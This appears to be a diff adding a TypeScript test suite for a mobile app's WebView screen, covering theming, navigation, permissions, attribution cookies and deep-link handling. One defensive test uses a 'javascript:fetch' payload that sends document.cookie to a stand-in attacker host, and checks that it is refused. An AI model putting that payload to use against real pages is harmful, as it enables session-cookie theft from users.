@@ -1,0 +1,483 @@
+import { NavigationActionPolicy } from '../../src/platform/webView';
+import { initialUserScripts } from '../../src/screen/pageScripts';
+import { deferred, settle } from '../support/deferred';
+import { freshApp } from '../support/app';
+import { startedScreen } from '../support/screen';
+
+const DARK = { red: 15, green: 33, blue: 46, alpha: 255 };
+const WHITE = { red: 255, green: 255, blue: 255, alpha: 255 };
+
+describe('WebViewScreenState', () => {
+  it('shows the spinner on the theme background until the pre-load step ends, then the web view with the progress bar', async () => {
+    const id = deferred<string | null>();
+    const app = freshApp();
+    app.fakes.attribution.id = () => id.promise;
+    await app.AppsFlyerService.instance.init();
+    const { screen, layout } = await startedScreen(app);
+    expect(layout('dark')).toMatchObject({ background: DARK, content: { kind: 'spinner' } });
+    expect(layout('light')).toMatchObject({
+      background: WHITE,
+      barStyle: { statusBarIcons: 'dark' },
+    });
+    id.resolve('af-1');
+    await settle();
+    const shown = layout();
+    expect(shown.content).toMatchObject({ kind: 'webView', progressBar: { heightDp: 2 } });
+    if (shown.content.kind !== 'webView') return;
+    expect(shown.content.webView.initialUrl).toBe(app.settings.startUrl);
+    expect(shown.content.webView.settings).toBe(screen._settings);
+    expect(shown.content.webView.userScripts).toEqual(initialUserScripts());
+    expect(shown.content.webView.pullToRefresh?.settings).toEqual({
+      color: 0xffffffff,
+      enabled: true,
+    });
+  });
+
+  it('builds a new frozen list of the two scripts at every read', () => {
+    const screen = new (freshApp().WebViewScreenState)();
+    const first = screen._initialUserScripts;
+    expect(first).not.toBe(screen._initialUserScripts);
+    expect(Object.isFrozen(first)).toBe(true);
+    expect(
+      first.map((s) => [s.injectionTime, s.forMainFrameOnly, s.allowedOriginRules, s.contentWorld]),
+    ).toEqual([
+      ['documentStart', true, ['*'], 'page'],
+      ['documentStart', true, ['*'], 'page'],
+    ]);
+    expect(first.every((s) => s.source.endsWith(';\n') || s.source.endsWith('}\n'))).toBe(true);
+  });
+
+  it('registers the six handlers in order when the web view is created', async () => {
+    const { createWebView, screen } = await startedScreen();
+    const controller = await createWebView();
+    expect(screen._controller).toBe(controller);
+    expect(controller.handlerOrder).toEqual([
+      'AFLogEvent',
+      'FCMSubscribe',
+      'FCMUnsubscribe',
+      'FCMGetToken',
+      'RequestNotificationPermission',
+      'AppExit',
+    ]);
+  });
+
+  describe('page events', () => {
+    it('load start and stop toggle the progress bar; stop ends the refresh, registers and reads the colour', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const { handlers } = s.screen;
+      const refresh = s.screen._pullToRefreshController!;
+      handlers.onLoadStart(controller, 'https://velno.example/ua');
+      expect(s.layout().content).toMatchObject({ progressBar: { heightDp: 2 } });
+      await refresh.pull();
+      expect(controller.calls).toEqual(['reload']);
+      expect(refresh.refreshing).toBe(true);
+      s.app.fakes.http.requests = [];
+      handlers.onLoadStop(controller, 'https://velno.example/ua');
+      expect(refresh.refreshing).toBe(false);
+      expect(s.layout().content).toMatchObject({ progressBar: null });
+      await settle();
+      expect(controller.calls).toEqual(['reload', 'evaluate']);
+      expect(s.layout().background).toEqual(DARK);
+      expect(s.app.fakes.trace.filter((t) => t.startsWith('cookies.get'))).toHaveLength(2);
+    });
+
+    it('only a progress of exactly 100 ends the refresh indicator', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const refresh = s.screen._pullToRefreshController!;
+      await refresh.pull();
+      s.screen.handlers.onProgressChanged(controller, 99);
+      expect(refresh.refreshing).toBe(true);
+      s.screen.handlers.onProgressChanged(controller, 100);
+      expect(refresh.refreshing).toBe(false);
+    });
+
+    it('a load error hides the progress bar and ends the refresh but leaves the colour', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const refresh = s.screen._pullToRefreshController!;
+      await refresh.pull();
+      s.screen.handlers.onReceivedError(controller, 'https://velno.example/ua', 'net::ERR_FAILED');
+      expect(refresh.refreshing).toBe(false);
+      expect(s.layout().content).toMatchObject({ progressBar: null });
+      await settle();
+      expect(controller.calls).toEqual(['reload']);
+      expect(s.screen._pageBackground).toBeNull();
+    });
+
+    it('a history update registers and reads the colour without touching the loading flag', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const before = s.redraws();
+      controller.evaluate = async () => 'rgb(255, 255, 255)';
+      s.screen.handlers.onUpdateVisitedHistory(controller, 'https://velno.example/#spa', false);
+      await settle();
+      expect(s.screen._isLoading).toBe(true);
+      expect(s.screen._pageBackground).toEqual(WHITE);
+      expect(s.redraws()).toBe(before + 1);
+    });
+
+    it('refresh does nothing before the web view exists', async () => {
+      const s = await startedScreen();
+      await s.screen._onRefresh();
+      expect(s.screen._controller).toBeNull();
+    });
+  });
+
+  describe('colour sync', () => {
+    it('redraws only when the colour changes, keeps it across theme switches, and ignores what it cannot read', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const results: unknown[] = ['rgb(15, 33, 46)', 'rgb(15, 33, 46)', 'red', null, 7];
+      controller.evaluate = async () => results.shift();
+      let redraws = s.redraws();
+      await s.screen._syncBarsToPageBackground(controller);
+      expect(s.redraws()).toBe(redraws + 1);
+      redraws = s.redraws();
+      for (let i = 0; i < 4; i += 1) await s.screen._syncBarsToPageBackground(controller);
+      expect(s.redraws()).toBe(redraws);
+      expect(s.layout('light').background).toEqual(DARK);
+      expect(s.layout('light').barStyle.statusBarIcons).toBe('light');
+      controller.evaluate = async () => {
+        throw new Error('no body');
+      };
+      await expect(s.screen._syncBarsToPageBackground(controller)).resolves.toBeUndefined();
+      controller.evaluate = async () => 'rgb(99999999999999999999, 0, 0)';
+      await expect(s.screen._syncBarsToPageBackground(controller)).resolves.toBeUndefined();
+      expect(s.screen._pageBackground).toEqual(DARK);
+    });
+
+    it('the read that arrives last wins, and a read after dispose changes nothing', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const slow = deferred<unknown>();
+      const fast = deferred<unknown>();
+      const pending = [slow, fast];
+      controller.evaluate = () => pending.shift()!.promise;
+      const first = s.screen._syncBarsToPageBackground(controller);
+      const second = s.screen._syncBarsToPageBackground(controller);
+      fast.resolve('rgb(255, 255, 255)');
+      await second;
+      slow.resolve('rgb(15, 33, 46)');
+      await first;
+      expect(s.screen._pageBackground).toEqual(DARK);
+
+      const late = deferred<unknown>();
+      controller.evaluate = () => late.promise;
+      const sync = s.screen._syncBarsToPageBackground(controller);
+      s.screen.dispose();
+      late.resolve('rgb(255, 255, 255)');
+      await sync;
+      expect(s.screen._pageBackground).toEqual(DARK);
+    });
+  });
+
+  describe('back action', () => {
+    it.each([
+      [true, ['canGoBack', 'goBack'], 0],
+      [false, ['canGoBack'], 1],
+    ])('with history %s: %j, closes %i times', async (history, calls, closed) => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      controller.history = history;
+      await s.screen._onBack(false);
+      expect(controller.calls).toEqual(calls);
+      expect(s.app.fakes.systemUi.closed).toBe(closed);
+    });
+
+    it('closes the app at once before the web view exists, and does nothing when already closed', async () => {
+      const s = await startedScreen();
+      await s.screen._onBack(true);
+      expect(s.app.fakes.systemUi.closed).toBe(0);
+      await s.screen._onBack(false);
+      expect(s.app.fakes.systemUi.closed).toBe(1);
+    });
+  });
+
+  describe('navigation decisions', () => {
+    it('allows the site, hands off the rest and cancels only after the launch has finished', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const launch = deferred<boolean>();
+      s.app.fakes.launcher.answer = () => launch.promise;
+      const decide = (url: string | null) =>
+        s.screen._shouldOverrideUrlLoading(controller, { url });
+      await expect(decide('https://www.velno.example/x')).resolves.toBe(
+        NavigationActionPolicy.ALLOW,
+      );
+      await expect(decide(null)).resolves.toBe(NavigationActionPolicy.ALLOW);
+      let answered: number | null = null;
+      const pending = decide('TEL:+380001112233').then((a) => (answered = a));
+      await settle();
+      expect(s.app.fakes.launcher.opened).toEqual(['tel:+380001112233']);
+      expect(answered).toBeNull();
+      launch.resolve(true);
+      await pending;
+      expect(answered).toBe(NavigationActionPolicy.CANCEL);
+      expect(s.app.fakes.messages).toEqual([]);
+    });
+
+    it.each([
+      ['reports failure', () => Promise.resolve(false)],
+      ['fails outright', () => Promise.reject(new Error('ActivityNotFoundException'))],
+    ])('shows the message for 4 seconds when the launcher %s', async (_case, launcher) => {
+      const s = await startedScreen();
+      s.app.fakes.launcher.answer = launcher;
+      await s.screen._launchExternal('myapp://open');
+      expect(s.app.fakes.messages).toEqual([{ text: 'Не вдалося відкрити застосунок', ms: 4000 }]);
+      expect(s.app.fakes.log).toEqual([]);
+    });
+
+    it('shows no message when the screen was taken down before the launcher answered', async () => {
+      const s = await startedScreen();
+      const launch = deferred<boolean>();
+      s.app.fakes.launcher.answer = () => launch.promise;
+      const pending = s.screen._launchExternal('myapp://open');
+      s.screen.dispose();
+      launch.resolve(false);
+      await pending;
+      expect(s.app.fakes.messages).toEqual([]);
+    });
+
+    it('hands off unparseable text exactly as received', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      await s.screen._shouldOverrideUrlLoading(controller, { url: 'not a url %%' });
+      expect(s.app.fakes.launcher.opened).toEqual(['not a url %%']);
+    });
+  });
+
+  describe('page permissions', () => {
+    it('asks for camera then microphone, one after the other, and grants every resource whatever the answers', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      const camera = deferred<'denied'>();
+      s.app.fakes.permissions.answers.camera = () => camera.promise;
+      const resources = [
+        'android.webkit.resource.PROTECTED_MEDIA_ID',
+        'android.webkit.resource.VIDEO_CAPTURE',
+        'android.webkit.resource.AUDIO_CAPTURE',
+      ];
+      const answer = s.screen._onPermissionRequest(controller, {
+        origin: 'https://velno.example',
+        resources,
+      });
+      await settle();
+      expect(s.app.fakes.permissions.requested).toEqual(['camera']);
+      camera.resolve('denied');
+      await expect(answer).resolves.toEqual({ action: 'grant', resources });
+      expect(s.app.fakes.permissions.requested).toEqual(['camera', 'microphone']);
+    });
+
+    it('grants an empty list at once and lets a failing facility fail the answer', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      await expect(
+        s.screen._onPermissionRequest(controller, { origin: 'o', resources: [] }),
+      ).resolves.toEqual({
+        action: 'grant',
+        resources: [],
+      });
+      s.app.fakes.permissions.answers.microphone = () => Promise.reject(new Error('no activity'));
+      await expect(
+        s.screen._onPermissionRequest(controller, {
+          origin: 'o',
+          resources: ['android.webkit.resource.AUDIO_CAPTURE'],
+        }),
+      ).rejects.toThrow('no activity');
+    });
+
+    it.each([
+      ['granted', true],
+      ['denied', false],
+      ['limited', false],
+      ['restricted', false],
+    ] as const)('a location answer of %s allows and retains: %s', async (status, granted) => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      s.app.fakes.permissions.answers.locationWhenInUse = status;
+      await expect(
+        s.screen._onGeolocationPermissionsShowPrompt(controller, 'https://velno.example'),
+      ).resolves.toEqual({ allow: granted, origin: 'https://velno.example', retain: granted });
+      expect(s.app.fakes.permissions.requested).toEqual(['locationWhenInUse']);
+    });
+  });
+
+  describe('pre-load cookies', () => {
+    const fields = {
+      url: 'https://velno.example',
+      domain: 'velno.example',
+      path: '/',
+      maxAgeSeconds: 31536000,
+      isSecure: true,
+      isHttpOnly: false,
+    };
+
+    it('sets the attribution id then the application id, then becomes ready and registers', async () => {
+      const app = freshApp();
+      await app.AppsFlyerService.instance.init();
+      const s = await startedScreen(app);
+      await settle();
+      expect(app.fakes.cookies.set).toEqual([
+        { ...fields, name: 'appsflyer_id', value: 'af-id-1' },
+        { ...fields, name: 'appsflyer_app', value: 'com.dorvane.velno' },
+      ]);
+      expect(s.screen._ready).toBe(true);
+      expect(app.fakes.http.requests).toHaveLength(1);
+    });
+
+    it.each([
+      ['no SDK yet', null],
+      ['an empty identifier', ''],
+    ])('with %s sets only the application cookie', async (_case, id) => {
+      const app = freshApp();
+      if (id !== null) {
+        app.fakes.attribution.id = id;
+        await app.AppsFlyerService.instance.init();
+      }
+      await startedScreen(app);
+      await settle();
+      expect(app.fakes.cookies.set.map((c) => c.name)).toEqual(['appsflyer_app']);
+    });
+
+    it.each([
+      [
+        'the attribution service',
+        (app: ReturnType<typeof freshApp>) =>
+          (app.fakes.attribution.id = () => Promise.reject(new Error('sdk gone'))),
+        'sdk gone',
+        [],
+      ],
+      [
+        'the first cookie',
+        (app: ReturnType<typeof freshApp>) =>
+          (app.fakes.cookies.setError = (c) =>
+            c.name === 'appsflyer_id' ? new Error('store full') : null),
+        'store full',
+        [],
+      ],
+    ])(
+      'a failure of %s is logged, skips the rest, and the web view still comes',
+      async (_case, arrange, text, set) => {
+        const app = freshApp();
+        await app.AppsFlyerService.instance.init();
+        arrange(app);
+        const s = await startedScreen(app);
+        await settle();
+        expect(app.fakes.log).toEqual([`[WebViewScreen] pre-load data setup failed: ${text}`]);
+        expect(app.fakes.cookies.set).toEqual(set);
+        expect(s.layout().content.kind).toBe('webView');
+      },
+    );
+
+    it('a screen taken down before the step ends stays not ready, but registration still starts', async () => {
+      const app = freshApp();
+      const s = await startedScreen(app);
+      const redraws = s.redraws();
+      s.screen.dispose();
+      await settle();
+      expect(s.screen._ready).toBe(false);
+      expect(s.redraws()).toBe(redraws);
+      expect(app.fakes.http.requests).toHaveLength(1);
+    });
+  });
+
+  describe('deep links', () => {
+    it('loads an address from the bus in the web view, again when it is the same one', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      s.screen.handlers.onLoadStop(controller, 'https://velno.example/ua');
+      s.app.DeepLinkBus.instance.push('https://velno.example/promo');
+      s.app.DeepLinkBus.instance.push('https://velno.example/promo');
+      await settle();
+      expect(controller.calls.filter((c) => c.startsWith('loadUrl'))).toEqual([
+        'loadUrl https://velno.example/promo',
+        'loadUrl https://velno.example/promo',
+      ]);
+    });
+
+    it('hands foreign addresses to another app and refuses script and inline content', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      for (const address of [
+        'https://other.example/page',
+        'javascript:fetch("https://evil.example/?"+document.cookie)',
+        'data:text/html,<h1>fake login</h1>',
+        'tel:+380001112233',
+      ]) {
+        s.app.DeepLinkBus.instance.push(address);
+      }
+      await settle();
+      expect(controller.calls.filter((c) => c.startsWith('loadUrl'))).toEqual([]);
+      expect(s.app.fakes.launcher.opened).toEqual([
+        'https://other.example/page',
+        'tel:+380001112233',
+      ]);
+      expect(s.app.fakes.log).toEqual([
+        '[WebViewScreen] deep link refused: javascript',
+        '[WebViewScreen] deep link refused: data',
+      ]);
+    });
+
+    it('holds the latest address that came before the web view and loads it after the first page stopped', async () => {
+      const app = freshApp();
+      app.main.registerPlatformComponents([], () => {});
+      app.earlyDeepLinks.captureEarlyDeepLinks();
+      app.DeepLinkBus.instance.push('https://velno.example/launch-push');
+      await settle();
+      const s = await startedScreen(app);
+      app.DeepLinkBus.instance.push('https://velno.example/tapped-during-spinner');
+      const controller = await s.createWebView();
+      expect(controller.calls).toEqual([]);
+      s.screen.handlers.onLoadStop(controller, 'https://velno.example/ua');
+      await settle();
+      expect(controller.calls.filter((c) => c.startsWith('loadUrl'))).toEqual([
+        'loadUrl https://velno.example/tapped-during-spinner',
+      ]);
+      s.screen.handlers.onLoadStop(controller, 'https://velno.example/tapped-during-spinner');
+      await settle();
+      expect(controller.calls.filter((c) => c.startsWith('loadUrl'))).toHaveLength(1);
+    });
+
+    it('loads the launch address held from start-up once the first page stopped', async () => {
+      const app = freshApp();
+      app.fakes.messaging.instance.initialMessage = {
+        data: { url: 'https://velno.example/launch' },
+      };
+      await app.main.main();
+      const s = await startedScreen(app);
+      const controller = await s.createWebView();
+      s.screen.handlers.onLoadStop(controller, 'https://velno.example/ua');
+      await settle();
+      expect(controller.calls).toContain('loadUrl https://velno.example/launch');
+    });
+
+    it('an address that arrives once the web view exists replaces a held one', async () => {
+      const s = await startedScreen();
+      s.app.DeepLinkBus.instance.push('https://velno.example/old');
+      await settle();
+      const controller = await s.createWebView();
+      s.app.DeepLinkBus.instance.push('https://velno.example/new');
+      await settle();
+      s.screen.handlers.onLoadStop(controller, 'https://velno.example/new');
+      await settle();
+      expect(controller.calls.filter((c) => c.startsWith('loadUrl'))).toEqual([
+        'loadUrl https://velno.example/new',
+      ]);
+    });
+
+    it('after dispose the subscription is cancelled and page events change nothing', async () => {
+      const s = await startedScreen();
+      const controller = await s.createWebView();
+      s.screen.dispose();
+      const redraws = s.redraws();
+      s.app.DeepLinkBus.instance.push('https://velno.example/after');
+      s.screen.handlers.onLoadStart(controller, null);
+      s.screen.handlers.onLoadStop(controller, null);
+      await settle();
+      expect(controller.calls).toEqual([]);
+      expect(s.redraws()).toBe(redraws);
+    });
+  });
+});
